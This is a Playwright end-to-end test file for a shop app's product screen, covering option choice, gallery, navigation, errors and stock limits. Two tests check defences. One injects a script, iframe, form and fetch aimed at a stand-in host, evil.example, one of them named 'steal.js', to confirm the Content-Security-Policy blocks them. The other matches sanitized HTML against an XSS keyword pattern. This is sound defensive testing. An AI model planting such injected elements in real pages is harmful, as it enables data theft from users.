import { describe, expect, inject, it } from 'vitest';
import type { Page } from 'playwright-core';
import { withPage } from './harness';
import type { JsonObject } from '../src/storefront/json';
import { candle, edited, FAKE_SHOP_CDN, FAKE_SHOP_ENDPOINT, FakeShop, LANTERN_ID, routeFakeShop } from './fakeShop';
import { blockCode } from './codeBlocking';

const sinkUrl = inject('crashSinkUrl');

/** A 1×1 picture for every address of the shop's file host. */
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

const topRoute = (page: Page) => page.locator('section.route-top');
const onTop = (page: Page) => topRoute(page).locator(':scope');
const stock = (page: Page) => topRoute(page).getByRole('status');
const price = (page: Page) => topRoute(page).getByLabel('Price');
const carousel = (page: Page) => topRoute(page).getByRole('region', { name: 'Product images' });

async function choose(page: Page, option: string, value: string): Promise<void> {
  await topRoute(page).getByRole('group', { name: option }).getByRole('button', { name: value }).click();
}

/** Opens the Night Market product from a search for "lantern", with the fake shop answering. */
async function openNightMarket(page: Page, shop = new FakeShop()): Promise<FakeShop> {
  await routeFakeShop(page, shop);
  await page.route(`${FAKE_SHOP_CDN}**`, (route) => route.fulfill({ status: 200, contentType: 'image/png', body: PIXEL }));
  await page.getByRole('button', { name: 'Search' }).click();
  await page.getByRole('textbox', { name: 'Search' }).fill('lantern');
  await page.getByRole('list', { name: 'Search results' }).getByRole('button', { name: 'Night Market' }).click();
  return shop;
}

async function lanternShown(page: Page): Promise<void> {
  await topRoute(page).getByRole('heading', { name: 'Night Market Lantern' }).waitFor();
}

describe('product screen', () => {
  it('opens from a search hit on a page of its own, with no route name and no interstitial', async () => {
    await withPage(async (page) => {
      const shop = await openNightMarket(page);
      await lanternShown(page);
      expect(await onTop(page).getAttribute('data-route')).toBeNull();
      expect(await topRoute(page).getByRole('heading', { name: 'Night Market', exact: true }).count()).toBe(1);
      expect(shop.problems).toEqual([]);
      await page.goBack();
      await page.getByRole('list', { name: 'Search results' }).waitFor();
    });
  });

  it('follows the chosen options with stock, price and picture, and confirms an add', async () => {
    await withPage(async (page) => {
      await openNightMarket(page);
      await lanternShown(page);
      expect(await stock(page).textContent()).toBe('Select product option');
      expect(await price(page).innerText()).toMatch(/^\$25\.0\s+\$19\.9$/);
      await choose(page, 'Size', 'M');
      await choose(page, 'Colour', 'Blue');
      await expect.poll(() => stock(page).textContent()).toBe('In Stock');
      expect(await price(page).innerText()).toBe('$24.5');
      await expect.poll(() => carousel(page).getAttribute('data-index')).toBe('1');
      await choose(page, 'Colour', 'Red');
      await expect.poll(() => stock(page).textContent()).toBe('Not In Stock');
      expect(await topRoute(page).getByRole('button', { name: 'NOT IN STOCK' }).isDisabled()).toBe(true);
      await choose(page, 'Size', 'S');
      await topRoute(page).getByRole('button', { name: 'ADD TO CART' }).click();
      await page.getByText('Added to cart').waitFor();
    });
  });

  it('opens the gallery from a picture; back closes it first, with the selection kept', async () => {
    await withPage(async (page) => {
      await openNightMarket(page);
      await lanternShown(page);
      await choose(page, 'Colour', 'Blue');
      await topRoute(page).getByRole('button', { name: 'Show image 3' }).click();
      await expect.poll(() => carousel(page).getAttribute('data-index')).toBe('2');
      await carousel(page).getByRole('button', { name: 'Image 3 of 3' }).click();
      const gallery = page.getByRole('dialog', { name: 'Image gallery' });
      await gallery.waitFor();
      expect(await gallery.locator('[aria-current="true"]').getAttribute('aria-label')).toBe('Image 3 of 3');
      await page.goBack();
      await gallery.waitFor({ state: 'detached' });
      await lanternShown(page);
      expect(await topRoute(page).getByRole('button', { name: 'Blue', pressed: true }).count()).toBe(1);
      await page.goBack();
      await page.getByRole('list', { name: 'Search results' }).waitFor();
    });
  });

  it('opens a recommended product on a second page; back returns to the first with its selection', async () => {
    await withPage(async (page) => {
      await openNightMarket(page);
      await lanternShown(page);
      await choose(page, 'Colour', 'Blue');
      await topRoute(page).getByRole('button', { name: 'Ghost Whistle' }).click();
      await topRoute(page).getByRole('heading', { name: 'Ghost Whistle' }).waitFor();
      expect(await topRoute(page).getByRole('group').count()).toBe(0);
      expect(await price(page).innerText()).toBe('€25.0');
      await page.goBack();
      await lanternShown(page);
      expect(await topRoute(page).getByRole('button', { name: 'Blue', pressed: true }).count()).toBe(1);
    });
  });

  it('runs nothing of a hostile description, which stays in its box', async () => {
    await withPage(
      async (page) => {
        await openNightMarket(page);
        await lanternShown(page);
        await topRoute(page).getByRole('button', { name: 'Shadow Puppet Set' }).click();
        await topRoute(page).getByRole('heading', { name: 'Shadow Puppet Set' }).waitFor();
        const description = topRoute(page).locator('.product-description');
        expect(await description.innerHTML()).not.toMatch(/script|onerror|javascript:|style=|<audio|<dialog|popover|id=/i);
        await description.getByText('Tap here').click();
        expect(await page.evaluate(() => (window as unknown as { __hostile?: string }).__hostile)).toBeUndefined();
        expect(await page.locator('#root').count()).toBe(1);
        // The back button's spot is the back button's, not the description's link.
        const back = topRoute(page).getByRole('button', { name: 'Back' });
        const spot = await back.boundingBox();
        if (!spot) throw new Error('no back button');
        const hit = await back.evaluate((button, [x, y]) => button.contains(document.elementFromPoint(x, y)), [spot.x + spot.width / 2, spot.y + spot.height / 2]);
        expect(hit).toBe(true);
      },
      // Parsing the description to clean it reports its inline handler to the policy; nothing runs.
      { policyBreaches: 'expected' },
    );
  });

  it('under its Content-Security-Policy, gives outside scripts, frames, forms and connections nowhere to go', async () => {
    await withPage(
      async (page) => {
        const outside: string[] = [];
        await page.route('https://evil.example/**', (route) => {
          outside.push(route.request().url());
          return route.fulfill({ status: 200, body: '' });
        });
        await openNightMarket(page);
        await lanternShown(page);
        const refused = await page.evaluate(async () => {
          const box = document.querySelector('.product-description');
          if (!box) throw new Error('no description');
          const directives: string[] = [];
          document.addEventListener('securitypolicyviolation', (event) => directives.push(event.effectiveDirective));
          const script = document.createElement('script');
          script.src = 'https://evil.example/steal.js';
          const frame = document.createElement('iframe');
          frame.src = 'https://evil.example/frame';
          const form = document.createElement('form');
          form.action = 'https://evil.example/form';
          form.method = 'post';
          box.append(script, frame, form);
          form.requestSubmit();
          await fetch('https://evil.example/data').catch(() => undefined);
          while (directives.length < 4) await new Promise((resolve) => requestAnimationFrame(resolve));
          return directives.sort();
        });
        expect(refused).toEqual(['connect-src', 'form-action', 'frame-src', 'script-src-elem']);
        expect(outside).toEqual([]);
      },
      { policyBreaches: 'expected' },
    );
  });

  it('shows "The product not found" with "Try again" for a product the shop does not know', async () => {
    await withPage(async (page) => {
      const shop = new FakeShop();
      shop.override = (request) => (request.operation === 'ReadProductById' ? { status: 200, body: { data: { product: null } } } : undefined);
      await openNightMarket(page, shop);
      await topRoute(page).getByText('The product not found').waitFor();
      await topRoute(page).getByRole('button', { name: 'Try again' }).click();
      await topRoute(page).getByText('The product not found').waitFor();
      expect(shop.count('ReadProductById')).toBeGreaterThanOrEqual(1);
    });
  });

  it('shows the network title with "Try again" while its styles cannot load, and draws once they can', async () => {
    await withPage(async (page) => {
      const styles = await blockCode(page, 'ProductScreen', 'css');
      await openNightMarket(page);
      await topRoute(page).getByText('Network error. Failed to load product. Is the device online?').waitFor();
      styles.letThrough();
      await topRoute(page).getByRole('button', { name: 'Try again' }).click();
      await lanternShown(page);
      expect(styles.requests).toHaveLength(2);
    });
  });

  it('shows the network title while its code cannot load; as other code shares that chunk, "Try again" reloads the app', async () => {
    await withPage(async (page) => {
      const code = await blockCode(page, 'ProductScreen');
      const shop = await openNightMarket(page);
      await topRoute(page).getByText('Network error. Failed to load product. Is the device online?').waitFor();
      code.letThrough();
      const reloaded = page.waitForEvent('load');
      await topRoute(page).getByRole('button', { name: 'Try again' }).click();
      await reloaded;
      await openNightMarket(page, shop);
      await lanternShown(page);
      expect(code.requests).toHaveLength(2);
    });
  });

  it('tells an add beyond the stock in words, and reports nothing of it', async () => {
    await withPage(async (page) => {
      await openNightMarket(page);
      await lanternShown(page);
      await choose(page, 'Colour', 'Red');
      await choose(page, 'Size', 'S');
      const add = topRoute(page).getByRole('button', { name: 'ADD TO CART' });
      for (let n = 0; n < 3; n++) {
        await add.click();
        await page.getByText('Added to cart').waitFor();
      }
      await add.click();
      await page.getByText('The desired quantity 4 is not available. Max is 3').waitFor();
      const reports = (await (await fetch(sinkUrl)).json()) as string[];
      expect(reports.filter((report) => report.includes('desired quantity'))).toEqual([]);
    });
  });

  it('tells an add that finds the phone offline in words', async () => {
    await withPage(async (page) => {
      await openNightMarket(page);
      await lanternShown(page);
      await choose(page, 'Colour', 'Blue');
      await choose(page, 'Size', 'M');
      await page.route(FAKE_SHOP_ENDPOINT, (route) => route.abort('internetdisconnected'));
      await topRoute(page).getByRole('button', { name: 'ADD TO CART' }).click();
      await page.getByText('Network error. Failed to load product. Is the device online?').waitFor();
    });
  });

  it('draws a product with the nulls of an ordinary shop, and an add brings its price and stock up to date', async () => {
    await withPage(async (page) => {
      const products: JsonObject[] = [{ ...candle, id: LANTERN_ID }];
      const shop = await openNightMarket(page, new FakeShop({ products, recommendations: { [LANTERN_ID]: [] } }));
      await topRoute(page).getByRole('heading', { name: 'Everyday Candle' }).waitFor();
      expect(await topRoute(page).getByText('Home', { exact: true }).count()).toBe(1);
      expect(await stock(page).textContent()).toBe('In Stock');
      expect(await price(page).innerText()).toBe('£12.34');
      expect(await topRoute(page).getByRole('group').count()).toBe(0);
      expect(await carousel(page).getByRole('button', { name: 'Image 1 of 1' }).count()).toBe(1);
      expect(await topRoute(page).locator('.product-description').innerText()).toBe('A candle.');
      expect(shop.problems).toEqual([]);

      // The shop changes the product; the screen still shows what it read.
      const variant = ['variants', 'edges', 0, 'node'];
      products[0] = edited(edited(products[0], [...variant, 'priceV2', 'amount'], '99.99'), [...variant, 'quantityAvailable'], 0);
      const before = shop.count('ReadProductById');
      await topRoute(page).getByRole('button', { name: 'ADD TO CART' }).click();
      await page.getByText('The desired quantity 1 is not available. Max is 0').waitFor();
      expect(shop.count('ReadProductById')).toBe(before + 1);
      await expect.poll(() => stock(page).textContent()).toBe('Not In Stock');
      expect(await price(page).innerText()).toBe('£99.99');
    });
  });

  it('turns the pages of the carousel and of the gallery on a touch swipe', async () => {
    await withPage(async (page) => {
      await openNightMarket(page);
      await lanternShown(page);
      const touch = await page.context().newCDPSession(page);
      const swipeLeft = async (box: { x: number; y: number; width: number; height: number }) => {
        const y = box.y + box.height / 2;
        const from = box.x + box.width * 0.8;
        await touch.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: from, y }] });
        for (let step = 1; step <= 10; step++) {
          await touch.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: from - step * box.width * 0.06, y }] });
        }
        await touch.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
      };
      const carouselBox = await carousel(page).boundingBox();
      if (!carouselBox) throw new Error('no carousel');
      await swipeLeft(carouselBox);
      await expect.poll(() => carousel(page).getAttribute('data-index')).toBe('1');

      await carousel(page).getByRole('button', { name: 'Image 2 of 3' }).click();
      const gallery = page.getByRole('dialog', { name: 'Image gallery' });
      const current = () => gallery.locator('[aria-current="true"]').getAttribute('aria-label');
      await expect.poll(current).toBe('Image 2 of 3');
      const galleryBox = await gallery.boundingBox();
      if (!galleryBox) throw new Error('no gallery');
      await swipeLeft(galleryBox);
      await expect.poll(current).toBe('Image 3 of 3');
      // A swipe is no tap: the gallery stays open.
      expect(await gallery.count()).toBe(1);
    });
  });
});
